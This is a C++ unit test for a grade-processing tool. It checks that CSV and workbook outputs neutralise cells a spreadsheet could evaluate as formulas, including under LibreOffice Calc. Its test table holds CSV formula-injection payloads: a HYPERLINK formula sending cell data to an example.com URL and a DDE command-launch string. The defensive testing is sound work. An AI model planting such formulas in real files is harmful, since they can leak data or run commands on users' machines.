// Text cells of batch's outputs that a spreadsheet could take for a formula,
// through the binary: the CSV holds them after a mark that shows nothing
// (U+200B; an apostrophe in Big5) and numbers as they are, the workbook holds
// them as text; and LibreOffice Calc, opening the CSV as a user would, shows
// the text and evaluates nothing.

#include <gtest/gtest.h>

#include <filesystem>
#include <optional>
#include <string>
#include <vector>

#include "tests/cli/outputs_support.h"

namespace tesselin::testing {
namespace {

const std::vector<std::string> kSampleGroup = {"--group", "範例群", "--last",
                                               "114",     "--this", "115"};

constexpr char kZeroWidthSpace[] = "\u200B";

struct CellCase {
  std::string label;
  std::string text;                             // the cell as the class list has it
  bool marked = false;                          // whether a spreadsheet could take it for a formula
  std::optional<double> number = std::nullopt;  // what a spreadsheet reads when it is a number
};

// Each case is the first cell of a row and a cell of the teacher's own
// column after the scores.
const std::vector<CellCase> kCells = {
    {"hyperlink", "=HYPERLINK(\"https://example.com/?\"&A1,\"成績\")", true},
    {"dde", "+cmd|' /C calc'!A0", true},
    {"sum_after_minus", "-2+3", true},
    {"at", "@SUM(1,2)", true},
    {"tab_then_formula", "\t=1+1", true},
    {"blank_then_formula", " =1+1", true},
    {"minus_alone", "-", true},
    {"plus_alone", "+", true},
    {"equals_in_a_name", "王=1", false},
    {"fullwidth_equals", "＝1+1", false},
    {"name", "王小明", false},
    {"negative_number", "-0.5", false, -0.5},
    {"signed_number", "+5", false, 5},
    {"exponent", "-1e3", false, -1000},
    {"seat_number", "-12", false, -12},
};

// A cell as a CSV file of the class list holds it.
std::string InputField(const std::string& text) {
  if (text.find_first_of(",\"") == std::string::npos) {
    return text;
  }
  std::string quoted = "\"";
  for (const char c : text) {
    quoted += c == '"' ? std::string("\"\"") : std::string(1, c);
  }
  return quoted + "\"";
}

// The header has a column of the teacher's own whose caption is a formula
// too; the first row after it has a formula for a score, and cannot be
// converted.
const std::string kClassList = [] {
  std::string list = "姓名,國文,英文,數學,專一,專二,=備考\n甲,=1+1,50,50,50,50,\n";
  for (const CellCase& c : kCells) {
    list += InputField(c.text) + ",50,60,70,80,90," + InputField(c.text) + "\n";
  }
  return list;
}();

ProcessResult RunBatch(const std::filesystem::path& input, const std::filesystem::path& output) {
  std::vector<std::string> args = {"batch"};
  args.insert(args.end(), kSampleGroup.begin(), kSampleGroup.end());
  args.insert(args.end(), {"-o", output.string(), input.string()});
  return RunCli(args);
}

struct EncodingCase {
  std::string name;
  bool big5 = false;
  std::string mark;  // before a text that could be a formula
};

void PrintTo(const EncodingCase& encoding_case, std::ostream* out) {
  *out << encoding_case.name;
}

const EncodingCase kUtf8{"utf8", false, kZeroWidthSpace};
const EncodingCase kBig5{"big5", true, "'"};

class SpreadsheetCells : public ::testing::TestWithParam<EncodingCase> {};

// The CSV output, cell by cell: a text that could be a formula after the
// mark, every other cell as the list has it; the workbook: every one of them
// as text, as it is.
TEST_P(SpreadsheetCells, CsvMarksWhatCouldBeAFormulaAndTheWorkbookHoldsItAsText) {
  const std::string python = PythonWithOpenpyxl();
  if (python.empty()) {
    GTEST_SKIP() << "python3-openpyxl is not installed";
  }
  const EncodingCase& encoding = GetParam();
  const std::filesystem::path folder = TestFolder("spreadsheet-cells-" + encoding.name);
  WriteBytes(folder / "class.csv", encoding.big5 ? Utf8ToBig5(kClassList) : kClassList);
  const ProcessResult csv_run = RunBatch(folder / "class.csv", folder / "out.csv");
  EXPECT_EQ(csv_run.exit_code, 1) << csv_run.err;  // the formula for a score
  const ProcessResult xlsx_run = RunBatch(folder / "class.csv", folder / "out.xlsx");
  EXPECT_EQ(xlsx_run.exit_code, 1) << xlsx_run.err;
  if (encoding.big5) {
    WriteBytes(folder / "out-utf8.csv", Big5ToUtf8(ReadBytes(folder / "out.csv")));
  }
  const nlohmann::json csv =
      ReadBack(python, "csv", folder / (encoding.big5 ? "out-utf8.csv" : "out.csv"));
  const nlohmann::json book = ReadBack(python, "xlsx", folder / "out.xlsx");
  ASSERT_FALSE(csv.is_null());
  ASSERT_FALSE(book.is_null());
  const std::vector<CellCase>& cases = kCells;
  ASSERT_EQ(csv.size(), cases.size() + 2);
  ASSERT_EQ(book["rows"].size(), cases.size() + 2);

  EXPECT_EQ(csv[0][6], encoding.mark + "=備考");
  EXPECT_EQ(book["rows"][0][6]["value"], "=備考");
  EXPECT_EQ(csv[1][1], encoding.mark + "=1+1");
  EXPECT_EQ(csv[1].back(), "國文成績不是數字");
  EXPECT_EQ(book["rows"][1][1]["type"], "text");
  EXPECT_EQ(book["rows"][1][1]["value"], "=1+1");
  for (std::size_t i = 0; i < cases.size(); ++i) {
    const CellCase& c = cases[i];
    const nlohmann::json& fields = csv[i + 2];
    const nlohmann::json& cells = book["rows"][i + 2];
    const std::string written = c.marked ? encoding.mark + c.text : c.text;
    for (const std::size_t column : {0, 6}) {
      EXPECT_EQ(fields[column], written) << c.label << " column " << column;
      EXPECT_EQ(cells[column]["type"], "text") << c.label << " column " << column;
      EXPECT_EQ(cells[column]["value"], c.text) << c.label << " column " << column;
    }
    // The scores and the results are numbers, whatever the cells beside them.
    EXPECT_EQ(fields[1], "50") << c.label;
    EXPECT_EQ(fields[7], "520") << c.label;
    EXPECT_EQ(cells[7]["type"], "number") << c.label;
  }
}

// LibreOffice Calc opens the CSV with formulas evaluated: every cell of the
// list is a text that shows what the list has (after a mark that shows
// nothing, or an apostrophe in Big5) or a number, and none is a formula.
TEST_P(SpreadsheetCells, LibreOfficeShowsTheTextAndEvaluatesNothing) {
  const std::string soffice = LibreOffice();
  if (soffice.empty()) {
    GTEST_SKIP() << "LibreOffice Calc (libreoffice-calc-nogui) is not installed";
  }
  const std::string python = PythonWithOpenpyxl();
  if (python.empty()) {
    GTEST_SKIP() << "python3-openpyxl is not installed";
  }
  const EncodingCase& encoding = GetParam();
  const std::filesystem::path folder = TestFolder("spreadsheet-libreoffice-" + encoding.name);
  WriteBytes(folder / "class.csv", encoding.big5 ? Utf8ToBig5(kClassList) : kClassList);
  const ProcessResult run = RunBatch(folder / "class.csv", folder / "out.csv");
  EXPECT_EQ(run.exit_code, 1) << run.err;
  const std::filesystem::path opened =
      OpenInLibreOffice(soffice, folder / "out.csv", encoding.big5 ? "63" : "76", folder);
  ASSERT_FALSE(opened.empty());
  const nlohmann::json book = ReadBack(python, "xlsx", opened);
  ASSERT_FALSE(book.is_null());
  const nlohmann::json& rows = book["rows"];
  const std::vector<CellCase>& cases = kCells;
  ASSERT_EQ(rows.size(), cases.size() + 2);
  for (std::size_t r = 0; r < rows.size(); ++r) {
    for (std::size_t column = 0; column < rows[r].size(); ++column) {
      EXPECT_NE(rows[r][column]["type"], "formula") << "row " << r << " column " << column;
    }
  }
  EXPECT_EQ(rows[0][6]["value"], encoding.mark + "=備考");
  EXPECT_EQ(rows[1][1]["type"], "text");
  EXPECT_EQ(rows[1][1]["value"], encoding.mark + "=1+1");
  for (std::size_t i = 0; i < cases.size(); ++i) {
    const CellCase& c = cases[i];
    const nlohmann::json& cells = rows[i + 2];
    for (const std::size_t column : {0, 6}) {
      const nlohmann::json& cell = cells[column];
      if (c.number) {
        EXPECT_EQ(cell["type"], "number") << c.label << " column " << column;
        EXPECT_EQ(cell["value"].get<double>(), *c.number) << c.label << " column " << column;
      } else {
        EXPECT_EQ(cell["type"], "text") << c.label << " column " << column;
        EXPECT_EQ(cell["value"], c.marked ? encoding.mark + c.text : c.text)
            << c.label << " column " << column;
      }
    }
    EXPECT_EQ(cells[1]["type"], "number") << c.label;
    EXPECT_EQ(cells[1]["value"].get<double>(), 50) << c.label;
    EXPECT_EQ(cells[7]["value"].get<double>(), 520) << c.label;
  }
}

INSTANTIATE_TEST_SUITE_P(Encodings, SpreadsheetCells, ::testing::Values(kUtf8, kBig5),
                         [](const ::testing::TestParamInfo<EncodingCase>& param_info) {
                           return param_info.param.name;
                         });

}  // namespace
}  // namespace tesselin::testing
